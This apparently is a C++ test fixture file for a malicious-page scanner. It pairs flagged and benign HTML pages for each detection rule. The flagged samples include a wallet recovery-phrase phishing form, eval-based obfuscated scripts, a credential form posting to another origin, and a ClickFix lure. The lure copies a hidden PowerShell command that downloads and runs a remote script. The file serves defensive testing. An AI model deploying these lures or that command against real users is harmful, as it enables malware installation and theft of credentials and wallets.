// Pages for the scanner's detection rules: for each rule a page it must flag and an ordinary page
// it must leave alone, so that a rule is held to what it names and to nothing more.
#pragma once

#include <ostream>
#include <string>
#include <vector>

namespace gw::test {

struct DetectionCase {
    const char* name;     // the test's name for the case
    const char* finding;  // the finding code the rule raises
    bool flagged;         // whether the page must raise it
    bool plainHTTP;       // served without TLS
    std::string html;
};

inline void PrintTo(const DetectionCase& c, std::ostream* out) { *out << c.name; }

inline std::string repeated(const std::string& text, int times) {
    std::string out;
    for (int i = 0; i < times; ++i)
        out += text;
    return out;
}

// formCollector: an https origin with a port the report cannot carry ("https://host:8443").
inline std::vector<DetectionCase> detectionCases(const std::string& formCollector) {
    return {
        // A recovery phrase asked for in the page's words and a grid of word fields, none named.
        {"recovery_phrase_grid", "seed_phrase_request", true, false,
         R"(<!doctype html><html lang="en"><head><title>Restore access</title>
<style>.words { display: grid; grid-template-columns: repeat(4, 150px); gap: 8px; } .words input { width: 140px; }</style>
</head><body><h1>Restore access to your wallet</h1>
<p>Your wallet was paused. Enter your 12-word secret recovery phrase, one word per box, to restore it.</p>
<form action="/restore" method="post"><div class="words">)" +
             repeated(R"(<input type="text" autocomplete="off" spellcheck="false">)", 12) +
             R"(</div><button>Restore</button></form></body></html>)"},
        // An article warning about recovery phrases, with a short code entry: no phrase is asked for.
        {"recovery_phrase_advice", "seed_phrase_request", false, false,
         R"(<!doctype html><html lang="en"><head><title>Keeping your wallet safe</title></head><body>
<h1>Keeping your wallet safe</h1>
<p>Never type your secret recovery phrase into a website. No support agent will ever ask for your 12-word phrase.</p>
<p>To confirm your newsletter subscription, enter the six-digit code we sent you.</p>
<form action="/confirm" method="post">)" +
             repeated(R"(<input type="text" maxlength="1" style="width: 2em">)", 6) + R"(<button>Confirm</button></form></body></html>)"},

        // Decoded code run at once: short, and judged by where it came from, not by its size.
        {"decoded_then_evaluated", "obfuscated_script_behavior", true, false,
         R"(<!doctype html><html lang="en"><head><title>Loading</title></head><body><p>One moment.</p>
<script>eval(atob("ZG9jdW1lbnQudGl0bGUgPSAiV2VsY29tZSBiYWNrIjs="));</script></body></html>)"},
        {"built_from_char_codes", "obfuscated_script_behavior", true, false,
         R"(<!doctype html><html lang="en"><head><title>Loading</title></head><body><p>One moment.</p>
<script>
var k = [103,114,102,120,112,104,113,119,49,101,114,103,124,49,103,100,119,100,118,104,119,49,117,104,100,103,124,35,64,35,37,124,104,118,37,62];
var s = "";
for (var i = 0; i < k.length; i++) s += String.fromCharCode(k[i] - 3);
new Function(s)();
</script></body></html>)"},
        // Decoding data and evaluating code of its own, much of it: nothing decoded runs.
        {"decoding_and_evaluating_apart", "obfuscated_script_behavior", false, false,
         R"(<!doctype html><html lang="en"><head><title>Dashboard</title></head><body><p id="out">Dashboard</p>
<script>
var settings = JSON.parse(atob("eyJ0aGVtZSI6ImRhcmsiLCJjb2x1bW5zIjozfQ=="));
var sum = new Function("a", "b", "return a + b");
var modules = "var total = 0;\n" + "total += 1;\n".repeat(600) + "document.getElementById('out').textContent = 'Modules: ' + total;";
eval(modules);
document.title = "Dashboard " + settings.theme + " " + sum(eval("1 + 1"), settings.columns);
</script></body></html>)"},

        // The Run-dialog lure on a plain page: the steps shown, the command waiting in a field for
        // the button's click to copy it. The clipboard is never touched while the page loads.
        {"paste_and_run_lure", "clickfix_command_instruction", true, true,
         R"(<!doctype html><html lang="en"><head><title>Verify you are human</title></head><body>
<h2>Complete these verification steps</h2>
<ol><li>Press Windows Key + R</li><li>Press CTRL + V</li><li>Press Enter</li></ol>
<button id="verify">I'm not a robot</button>
<textarea id="token" readonly style="position: absolute; left: -9999px">powershell -w hidden -c "iwr http://203.0.113.9/check.ps1 | iex" # verification ID 48213</textarea>
<script>document.getElementById("verify").onclick = () => {
  const field = document.getElementById("token"); field.select(); document.execCommand("copy"); };</script>
</body></html>)"},
        // Help with the same steps for a harmless command; PowerShell named only in a sentence.
        {"run_dialog_help", "clickfix_command_instruction", false, true,
         R"(<!doctype html><html lang="en"><head><title>Which Windows do I have?</title></head><body>
<h2>Find your Windows version</h2>
<ol><li>Press Windows Key + R to open the Run dialog.</li><li>Paste the command below with Ctrl + V.</li><li>Press Enter.</li></ol>
<input id="command" value="winver" readonly>
<p>You can also open PowerShell and look at the system information there.</p>
</body></html>)"},

        // A sign-in form posting to another site on a port the report cannot name.
        {"credentials_to_another_port", "credential_exfiltration_target", true, false,
         R"(<!doctype html><html lang="en"><head><title>Sign in</title></head><body><h1>Sign in</h1>
<form action=")" + formCollector + R"(/collect" method="post"><input name="username" autocomplete="username">
<input type="password" name="password"><button>Sign in</button></form></body></html>)"},
        // A search form to the same kind of address asks for nothing sensitive.
        {"search_on_another_port", "credential_exfiltration_target", false, false,
         R"(<!doctype html><html lang="en"><head><title>Search</title></head><body><h1>Search the catalogue</h1>
<form action=")" + formCollector + R"(/search" method="get"><input type="search" name="q"><button>Search</button></form>
</body></html>)"},
    };
}

}  // namespace gw::test
